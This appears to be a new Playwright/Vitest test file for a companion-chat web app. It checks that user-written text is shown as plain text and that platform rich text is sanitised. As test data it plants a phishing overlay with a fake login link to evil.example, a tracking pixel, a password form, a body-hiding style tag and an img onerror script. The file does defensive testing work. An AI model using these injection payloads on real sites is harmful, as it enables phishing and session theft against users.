@@ -1,0 +1,240 @@
+// Text that users write reaches every view as the letters they typed: a fake "session expired" notice with
+// an outside link and a tracking picture, planted in a nickname, an introduction, a mood, a comment and a
+// chat text, never covers the window, links out or phones home. The platform's own rich text (a policy page,
+// a service reply) keeps its formatting and loses the same tricks.
+import { afterAll, beforeAll, describe, expect, it } from 'vitest'
+import type { Browser, BrowserContext, Page } from 'playwright-core'
+import { addSkillRow } from '../server/domain/catalogue-fixtures'
+import { createUser } from '../server/domain/users'
+import { api, apiLogin, freshBoss, freshMobile, kv, launch, newPage, openDb, openLoggedIn, shot } from './helpers'
+
+let browser: Browser
+beforeAll(async () => { browser = await launch() })
+afterAll(async () => { await browser?.close() })
+
+const NOTICE = '会话已过期，请重新登录'
+const LINK = '<a href="https://evil.example/login">登录</a>'
+const OVERLAY = `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">${NOTICE} ${LINK}<img src="https://tracker.example/p.gif"></div>`
+// What the introduction and the mood cards keep of it: tags go, the words stay.
+const STRIPPED = `${NOTICE} 登录`
+const OUTSIDE = /(^|\.)(evil|tracker)\.example$/
+
+interface Watched {
+  context: BrowserContext
+  page: Page
+  /** Requests that tried to reach the outside hosts. */
+  outside: string[]
+}
+
+async function watchedPage(): Promise<Watched> {
+  const { context, page } = await newPage(browser)
+  const outside: string[] = []
+  await context.route((url) => OUTSIDE.test(url.hostname), (route) => {
+    outside.push(route.request().url())
+    return route.abort()
+  })
+  return { context, page, outside }
+}
+
+/** Nothing placed over the window but the control kit's own layers, no link or form out, no inline style of the payload. */
+async function expectSafe(w: Watched, where: string) {
+  const found = await w.page.evaluate(() => {
+    const vw = window.innerWidth
+    const vh = window.innerHeight
+    const covering = Array.from(document.querySelectorAll<HTMLElement>('body *'))
+      .filter((el) => {
+        const cs = getComputedStyle(el)
+        if (cs.position !== 'fixed' || cs.display === 'none' || cs.visibility === 'hidden') return false
+        const r = el.getBoundingClientRect()
+        return r.width >= vw * 0.9 && r.height >= vh * 0.9
+      })
+      // Dialog and box layers, and the gift effect's pass-through layer, are the app's own.
+      .filter((el) => !el.matches('.el-overlay, .el-overlay-message-box, .el-overlay-dialog, [data-test="gift-effect"]'))
+      .map((el) => el.outerHTML.slice(0, 120))
+    return {
+      covering,
+      styled: document.querySelectorAll('[style*="2147483647"]').length,
+      links: Array.from(document.querySelectorAll('a[href]')).map((a) => (a as HTMLAnchorElement).href).filter((h) => /evil\.example/.test(h)),
+      forms: document.querySelectorAll('form[action*="example"], input[name="pw"]').length,
+    }
+  })
+  expect({ where, ...found, outside: w.outside }).toEqual({ where, covering: [], styled: 0, links: [], forms: 0, outside: [] })
+}
+
+const textOf = (page: Page, selector: string) => page.locator(selector).first().evaluate((el) => el.textContent ?? '')
+
+/** A companion and a boss whose own words carry the payload, with a mood, a comment and a chat text. */
+async function arrange() {
+  const db = openDb()
+  const now = Math.floor(Date.now() / 1000)
+  const companionMobile = freshMobile()
+  let companionId: number
+  let skillId: number
+  let sn: string
+  let moodId: number
+  const boss = await freshBoss(100)
+  try {
+    const u = createUser(db, { mobile: companionMobile, nickname: OVERLAY, avatar: '/uploads/seed/play2.svg', sex: 2, dec: `${OVERLAY}\n第二行` }, now)
+    companionId = u.id
+    sn = u.sn
+    db.prepare('UPDATE users SET is_play = 1 WHERE id = ?').run(u.id)
+    const gameId = Number(db.prepare('INSERT INTO games (name, sort, status) VALUES (?, 96, 1)').run(`文本专区${u.id}`).lastInsertRowid)
+    skillId = addSkillRow(db, u.id, gameId, 1000)
+    db.prepare('INSERT OR REPLACE INTO companion_states (user_id, accept_status, accept_frozen, updated_at) VALUES (?, 1, 0, ?)').run(u.id, now)
+    moodId = Number(
+      db.prepare("INSERT INTO moods (user_id, content, images, is_sh, created_at, updated_at) VALUES (?, ?, '[]', 1, ?, ?)").run(u.id, `${OVERLAY}\n第二行`, now, now).lastInsertRowid,
+    )
+    db.prepare('UPDATE users SET nickname = ? WHERE id = ?').run(`<b>${NOTICE}</b>`, boss.userId)
+  } finally {
+    db.close()
+  }
+  expect((await api(boss.token, '/api/user/addGoodsComment', { goods_id: moodId, content: OVERLAY, pid: 0, to_name: '', to_user_id: 0 })).code).toBe(1)
+  const { token: companionToken } = await apiLogin(companionMobile)
+  const sent = await api(companionToken, '/api/chat/save_message', { fromid: companionId, toid: boss.userId, data: OVERLAY, sec: 0, type: 'text' })
+  expect(sent.code).toBe(1)
+  return { boss, companionId, skillId, sn, moodId }
+}
+
+describe('user-written text is shown as text', () => {
+  it('on the card, the detail, its moods and the mood dialog, the chat and the message list', async () => {
+    const a = await arrange()
+    const w = await watchedPage()
+    const { page } = w
+
+    // Home card, found by the companion's number.
+    await openLoggedIn(page, a.boss.mobile, `/?q=${a.sn}`)
+    const card = page.locator(`[data-test="player-card"][data-skill-id="${a.skillId}"]`)
+    await expect.poll(() => card.isVisible()).toBe(true)
+    expect(await card.locator('[data-test="card-nickname"]').evaluate((el) => el.textContent)).toBe(OVERLAY)
+    await expectSafe(w, 'home card')
+
+    // Detail: nickname as written; the introduction and mood cards cleaned of tags, as text.
+    await page.goto(kv().origin + `/player/${a.skillId}`)
+    await expect.poll(() => textOf(page, '[data-test="detail-nickname"]')).toBe(OVERLAY)
+    expect(await textOf(page, '[data-test="detail-intro"]')).toBe(`${STRIPPED} 第二行`)
+    expect(await textOf(page, '[data-test="mood-card"] .mood-card__text')).toBe(`${STRIPPED} 第二行`)
+    await expect.poll(() => page.getByText(OVERLAY).first().isVisible()).toBe(true)
+    await shot(page, 'user-text-detail')
+    await expectSafe(w, 'detail')
+
+    // The mood dialog: the mood and the comment read exactly as written, line break kept.
+    await page.locator('[data-test="mood-card"]').first().click()
+    const dialog = page.locator('[data-test="mood-dialog"]')
+    await expect.poll(() => textOf(page, '[data-test="mood-content"]')).toBe(`${OVERLAY}\n第二行`)
+    expect(await page.locator('[data-test="mood-content"]').evaluate((el) => el.children.length)).toBe(0)
+    await expect.poll(() => textOf(page, '[data-test="mood-comment-content"]')).toBe(OVERLAY)
+    expect(await dialog.locator('.comment__name').first().evaluate((el) => el.textContent)).toBe(`<b>${NOTICE}</b>`)
+    expect(await dialog.locator('.mood-head__name').evaluate((el) => el.textContent)).toBe(OVERLAY)
+    // The line break stands: the second line starts below the end of the first.
+    const breaks = await page.locator('[data-test="mood-content"]').evaluate((el) => {
+      const t = el.firstChild as Text
+      const at = t.data.indexOf('\n')
+      const top = (i: number) => {
+        const r = document.createRange()
+        r.setStart(t, i)
+        r.setEnd(t, i + 1)
+        return r.getBoundingClientRect().top
+      }
+      return top(at + 1) > top(at - 1)
+    })
+    expect(breaks).toBe(true)
+    await page.waitForTimeout(300)
+    await shot(page, 'user-text-mood-dialog')
+    await expectSafe(w, 'mood dialog')
+    await page.keyboard.press('Escape')
+
+    // Chat: the peer's name and the text as written.
+    await page.goto(kv().origin + `/chat/${a.companionId}`)
+    await expect.poll(() => textOf(page, '[data-test="chat-name"]')).toBe(OVERLAY)
+    await expect.poll(() => page.locator('[data-test="chat-message"] .bubble__text').count()).toBeGreaterThan(0)
+    expect(await textOf(page, '[data-test="chat-message"] .bubble__text')).toBe(OVERLAY)
+    await shot(page, 'user-text-chat')
+    await expectSafe(w, 'chat')
+
+    // Message list: the name and the preview.
+    await page.goto(kv().origin + '/preferred')
+    const conv = page.locator(`[data-test="preferred-row"][data-toid="${a.companionId}"]`)
+    await expect.poll(() => conv.isVisible()).toBe(true)
+    expect(await conv.locator('.conv__name').evaluate((el) => el.textContent)).toBe(OVERLAY)
+    expect(await conv.locator('.conv__preview').evaluate((el) => el.textContent)).toContain(NOTICE)
+    await expectSafe(w, 'message list')
+
+    // The companion's side of the chat shows the boss's nickname as text too.
+    const c = await watchedPage()
+    const db = openDb()
+    const companionMobile = (db.prepare('SELECT mobile FROM users WHERE id = ?').get(a.companionId) as { mobile: string }).mobile
+    db.close()
+    await openLoggedIn(c.page, companionMobile, `/chat/${a.boss.userId}`)
+    await expect.poll(() => textOf(c.page, '[data-test="chat-name"]')).toBe(`<b>${NOTICE}</b>`)
+    await expectSafe(c, 'companion chat')
+
+    await c.context.close()
+    await w.context.close()
+  })
+
+  it('platform rich text keeps its formatting and loses position, forms, outside pictures and script', async () => {
+    const rich = `<h3>隐私条款</h3><p>正文<b>加粗</b></p>${OVERLAY}<form action="https://evil.example/f"><input name="pw"><button>提交</button></form>`
+      + `<style>body{display:none}</style><p class="el-overlay">类名</p><img src="/uploads/seed/boss1.svg" alt="站内图"><img src="x" onerror="window.__pwned=1">`
+    const db = openDb()
+    const before = db.prepare("SELECT value FROM app_settings WHERE key = 'service_auto_reply'").get() as { value: string } | undefined
+    db.prepare('UPDATE pages SET detail = ? WHERE title = ?').run(rich, '隐私政策')
+    db.prepare("INSERT OR REPLACE INTO app_settings (key, value) VALUES ('service_auto_reply', ?)").run(rich)
+    db.close()
+    try {
+      const boss = await freshBoss(0)
+      const w = await watchedPage()
+      const { page } = w
+      await openLoggedIn(page, boss.mobile, '/')
+
+      // The policy dialog.
+      await page.locator('[data-test="footer-link"]', { hasText: '隐私政策' }).click()
+      const content = page.locator('[data-test="policy-content"]')
+      await expect.poll(() => content.innerText()).toContain('加粗')
+      await checkRich(w, content.locator('.rich-text'), 'policy dialog')
+      await shot(page, 'user-text-policy')
+      await page.keyboard.press('Escape')
+
+      // A service reply: the fallback answer to a question no topic knows.
+      await page.goto(kv().origin + '/service')
+      await expect.poll(() => page.locator('[data-test="service-input"]').isVisible()).toBe(true)
+      await page.locator('[data-test="service-input"]').fill('随便问问一个没有专题的问题')
+      await page.locator('[data-test="service-send"]').click()
+      const reply = page.locator('[data-test="service-message"][data-self="0"]', { hasText: '加粗' })
+      await expect.poll(() => reply.count(), { timeout: 9000 }).toBe(1)
+      await checkRich(w, reply.locator('[data-test="service-bubble"]'), 'service reply')
+      await shot(page, 'user-text-service')
+      await w.context.close()
+    } finally {
+      const restore = openDb()
+      if (before) restore.prepare("UPDATE app_settings SET value = ? WHERE key = 'service_auto_reply'").run(before.value)
+      else restore.prepare("DELETE FROM app_settings WHERE key = 'service_auto_reply'").run()
+      restore.close()
+    }
+  })
+})
+
+async function checkRich(w: Watched, box: ReturnType<Page['locator']>, where: string) {
+  const seen = await box.evaluate((el) => ({
+    bold: el.querySelector('b')?.textContent ?? null,
+    heading: el.querySelector('h3')?.textContent ?? null,
+    styled: el.querySelectorAll('[style], [class], style, form, input, button').length,
+    pictures: Array.from(el.querySelectorAll('img')).map((i) => (i as HTMLImageElement).src),
+    links: Array.from(el.querySelectorAll('a')).map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
+    text: el.textContent ?? '',
+  }))
+  expect(seen.bold).toBe('加粗')
+  expect(seen.heading).toBe('隐私条款')
+  expect(seen.styled).toBe(0)
+  // Only pictures of the API host are left, at their full address.
+  expect(seen.pictures).toContain(`${kv().origin}/uploads/seed/boss1.svg`)
+  expect(seen.pictures.filter((src) => !src.startsWith(`${kv().origin}/`))).toEqual([])
+  // A link the platform wrote opens outside the app and cannot reach back into it.
+  expect(seen.links).toEqual([['https://evil.example/login', '_blank', 'noopener noreferrer']])
+  expect(seen.text).toContain(NOTICE)
+  await w.page.waitForTimeout(300)
+  expect(await w.page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
+  expect(await w.page.locator('body').isVisible()).toBe(true)
+  // The page around it is untouched: nothing fixed over the window, no outside request.
+  const found = await w.page.evaluate(() => document.querySelectorAll('[style*="2147483647"]').length)
+  expect({ where, found, outside: w.outside }).toEqual({ where, found: 0, outside: [] })
+}
